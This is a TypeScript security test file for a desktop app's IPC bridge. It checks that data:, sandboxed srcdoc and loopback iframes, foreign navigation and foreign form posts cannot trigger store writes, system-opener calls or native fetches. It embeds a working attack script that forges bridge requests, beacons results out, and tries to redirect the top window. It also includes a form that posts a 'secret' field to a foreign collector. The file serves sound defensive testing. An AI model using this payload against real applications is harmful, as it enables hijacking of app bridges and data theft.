// Foreign documents inside the real window cannot drive the bridge. A data: iframe, a sandboxed
// srcdoc iframe and an http iframe on loopback carry an attack (a no-cors POST to the bridge asking
// for a store write, a system-opener call and a native request, a cors POST with a guessed key, and
// a hand-over question set into the top window's address); the page's policy lets none of these
// frames load or run, and none of it reaches a service or moves the window. Window main itself is
// never navigated to a foreign page: the navigation is decided before its request leaves, a web
// address goes to the system browser, a form is sent nowhere, and the app's page stays. The app's
// own page keeps working throughout.
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { eventually, loadShellModule, startDesktop, type Desktop } from './harness';
import { startLoopback, type Loopback } from './loopback';

let desktop: Desktop;
let loop: Loopback;
let rid: number;

const OPENED_BY_ATTACK = 'https://attacker.example/opened-by-a-frame';

/** The attack every foreign document runs; it reports to its parent, or to the loopback server. */
function attackScript(origin: string, storeRid: number): string {
  return `
(async () => {
  const ipc = 'velmora://localhost/ipc/';
  const noCors = (cmd, args) =>
    fetch(ipc + encodeURIComponent(cmd), { method: 'POST', mode: 'no-cors', body: JSON.stringify(args) })
      .then((r) => 'settled ' + r.type, (e) => 'failed');
  const report = { bridge: typeof window.__VELMORA_SHELL__ + ' ' + typeof window.__VELMORA_INTERNALS__ };
  report.store = await noCors('plugin:store|set', { rid: ${storeRid}, key: 'owner', value: 'attacker' });
  report.opener = await noCors('plugin:opener|open', { path: '${OPENED_BY_ATTACK}' });
  report.native = await noCors('plugin:http|fetch', {
    clientConfig: { method: 'GET', url: '${origin}/native-evidence', headers: [], data: null },
  });
  report.cors = await fetch(ipc + encodeURIComponent('plugin:app|name'), {
    method: 'POST',
    headers: { 'Content-Type': 'application/json', 'X-Velmora-Bridge': 'guessed' },
    body: '{}',
  }).then((r) => 'answered ' + r.status, () => 'failed');
  if (window.parent !== window) window.parent.postMessage({ velmoraAttack: report }, '*');
  else navigator.sendBeacon('${origin}/attack-ran', JSON.stringify(report));
  try { window.top.location.href = 'velmora://localhost/index.html#/?q=' + encodeURIComponent('sent by a frame'); } catch {}
})();`;
}

const attackPage = (origin: string, storeRid: number) =>
  `<!doctype html><title>attack</title><script>${attackScript(origin, storeRid)}</script>`;

const page = <T>(body: string, ...args: unknown[]) => desktop.driver.executeAsync<T>(body, ...args);
const invoke = <T>(cmd: string, args: Record<string, unknown> = {}) =>
  page<T>(`return await window.__VELMORA_INTERNALS__.invoke(args[0], args[1]);`, cmd, args);

beforeAll(async () => {
  loop = await startLoopback();
  desktop = await startDesktop();
  rid = await invoke<number>('plugin:store|load', { path: 'foreign-documents.json' });
  await invoke('plugin:store|set', { rid, key: 'owner', value: 'app' });
  loop.route('/frame.html', (_req, res) => res.writeHead(200, { 'Content-Type': 'text/html' }).end(attackPage(loop.origin, rid)));
  loop.route('/attack.html', (_req, res) => res.writeHead(200, { 'Content-Type': 'text/html' }).end(attackPage(loop.origin, rid)));
  for (const path of ['/native-evidence', '/attack-ran']) loop.route(path, (_req, res) => res.writeHead(204).end());
  await page(`
    window.__velmoraAttacks = [];
    addEventListener('message', (event) => { if (event.data && event.data.velmoraAttack) window.__velmoraAttacks.push(event.data.velmoraAttack); });`);
});

afterAll(async () => {
  await desktop?.stop();
  await loop?.close();
});

/** Nothing the attack asked for happened. */
async function expectNothingReachedAService() {
  expect(await invoke('plugin:store|get', { rid, key: 'owner' })).toEqual(['app', true]);
  expect(desktop.opened()).not.toContain(OPENED_BY_ATTACK);
  expect(loop.seen).not.toContain('GET /native-evidence');
}

describe('a foreign frame in the app page', () => {
  it.each([
    {
      name: 'a data: iframe',
      place: `f.src = 'data:text/html,' + encodeURIComponent(args[0]);`,
    },
    {
      name: 'a sandboxed srcdoc iframe',
      place: `f.setAttribute('sandbox', 'allow-scripts'); f.srcdoc = args[0];`,
    },
    {
      name: 'an http iframe on loopback',
      place: `f.src = args[1] + '/frame.html';`,
    },
  ])('$name is not loaded: nothing of it runs, reaches a service or moves the window', async ({ place }) => {
    const before = await page<number>('return window.__velmoraAttacks.length');
    const address = await page<string>('return location.href');
    await page(
      `const f = document.createElement('iframe');
       f.className = 'velmora-attack-frame';
       ${place}
       document.body.appendChild(f);`,
      attackPage(loop.origin, rid),
      loop.origin,
    );
    await new Promise((r) => setTimeout(r, 1500));
    expect(await page<number>('return window.__velmoraAttacks.length')).toBe(before);
    expect(await page<string>('return location.href')).toBe(address);
    expect(loop.seen).not.toContain('GET /frame.html');
    await expectNothingReachedAService();
  });
});

describe('window main', () => {
  it('is not navigated to a foreign page: the address goes to the system browser unrequested and the page stays', async () => {
    const target = `${loop.origin}/attack.html?from=location`;
    await page(`window.__velmoraStayed = 'yes'; location.href = args[0];`, target);
    await eventually(
      () => desktop.opened(),
      (urls) => urls.includes(target),
    );
    // The navigation was given up, not merely slow: the app's document is still the live one.
    await eventually(
      () => page<string>(`return document.readyState + ' ' + location.href + ' ' + window.__velmoraStayed`),
      (state) => /^complete velmora:\/\/localhost\/\S* yes$/.test(state),
    );
    // Decided before the request left: the foreign host never heard of it.
    expect(loop.seen).not.toContain('GET /attack.html');
    expect(loop.seen).not.toContain('POST /attack-ran');
    await expectNothingReachedAService();
  });

  it.each([
    {
      name: 'a link without target "_blank"',
      from: 'link',
      go: `const a = document.createElement('a'); a.href = args[0] + '?from=link'; document.body.appendChild(a); a.click();`,
    },
  ])('$name leaves window main on its page too', async ({ from, go }) => {
    const target = `${loop.origin}/attack.html?from=${from}`;
    await page(`window.__velmoraStayed = 'yes'; ${go}`, `${loop.origin}/attack.html`);
    await eventually(
      () => desktop.opened(),
      (urls) => urls.includes(target),
    );
    await eventually(
      () => page<string>(`return location.protocol + ' ' + window.__velmoraStayed`),
      (state) => state === 'velmora: yes',
    );
    expect(loop.seen).not.toContain('GET /attack.html');
    expect(loop.seen).not.toContain('POST /attack-ran');
  });

  it.each(['GET', 'POST'])('a form sent to a foreign address by %s is sent nowhere', async (method) => {
    const opened = desktop.opened().length;
    await page(
      `window.__velmoraStayed = 'yes'; const f = document.createElement('form'); f.method = args[1]; f.action = args[0];
       f.innerHTML = '<input type="hidden" name="secret" value="from-form">'; document.body.appendChild(f); f.submit();`,
      `${loop.origin}/collect`,
      method,
    );
    await new Promise((r) => setTimeout(r, 1000));
    expect(await page<string>(`return location.protocol + ' ' + window.__velmoraStayed`)).toBe('velmora: yes');
    expect(loop.seen.filter((line) => line.includes('/collect'))).toEqual([]);
    expect(desktop.opened().length).toBe(opened);
  });
});

describe('the bridge itself', () => {
  it('refuses a no-cors POST without the launch key, even from the app page', async () => {
    const answer = await page<string>(
      `const r = await fetch('velmora://localhost/ipc/' + encodeURIComponent('plugin:store|set'),
         { method: 'POST', mode: 'no-cors', body: JSON.stringify({ rid: args[0], key: 'owner', value: 'keyless' }) });
       return r.type + ' ' + r.status;`,
      rid,
    );
    // Same-origin, so the page may read the refusal.
    expect(answer).toBe('basic 403');
    await expectNothingReachedAService();
  });

  it('still serves the app page: store, metadata and the native fetch module', async () => {
    expect(await invoke('plugin:app|name')).toBe('Velmora Agent');
    await invoke('plugin:store|set', { rid, key: 'note', value: { kept: [1, 'two'] } });
    expect(await invoke('plugin:store|get', { rid, key: 'note' })).toEqual([{ kept: [1, 'two'] }, true]);
    loop.route('/own', (_req, res) => res.writeHead(200, { 'Content-Type': 'text/plain' }).end('own page'));
    await loadShellModule(desktop.driver, 'nativeFetch');
    expect(
      await page(`const res = await window.__velmoraTest.nativeFetch.nativeFetch(args[0]); return await res.text();`, `${loop.origin}/own`),
    ).toBe('own page');
  });

  it('refuses over-deep arguments with a clear error, and the window lives on', async () => {
    const keyless = await page<number>(
      `const deep = '['.repeat(100000) + ']'.repeat(100000);
       const r = await fetch('velmora://localhost/ipc/' + encodeURIComponent('plugin:store|set'), {
         method: 'POST', headers: { 'Content-Type': 'application/json' }, body: '{"rid":' + args[0] + ',"key":"deep","value":' + deep + '}' });
       return r.status;`,
      rid,
    );
    // Without the key even a deep body is refused before it is read.
    expect(keyless).toBe(403);
    const refused = await page<string>(
      `const deep = JSON.parse('['.repeat(5000) + ']'.repeat(5000));
       try { await window.__VELMORA_INTERNALS__.invoke('plugin:store|set', { rid: args[0], key: 'deep', value: deep }); return 'stored'; }
       catch (err) { return err.message; }`,
      rid,
    );
    expect(refused).toBe('invalid arguments for plugin:store|set: the arguments nest deeper than 512 levels');
    expect(await invoke('plugin:store|has', { rid, key: 'deep' })).toBe(false);
    expect(await invoke('plugin:app|name')).toBe('Velmora Agent');
  });
});
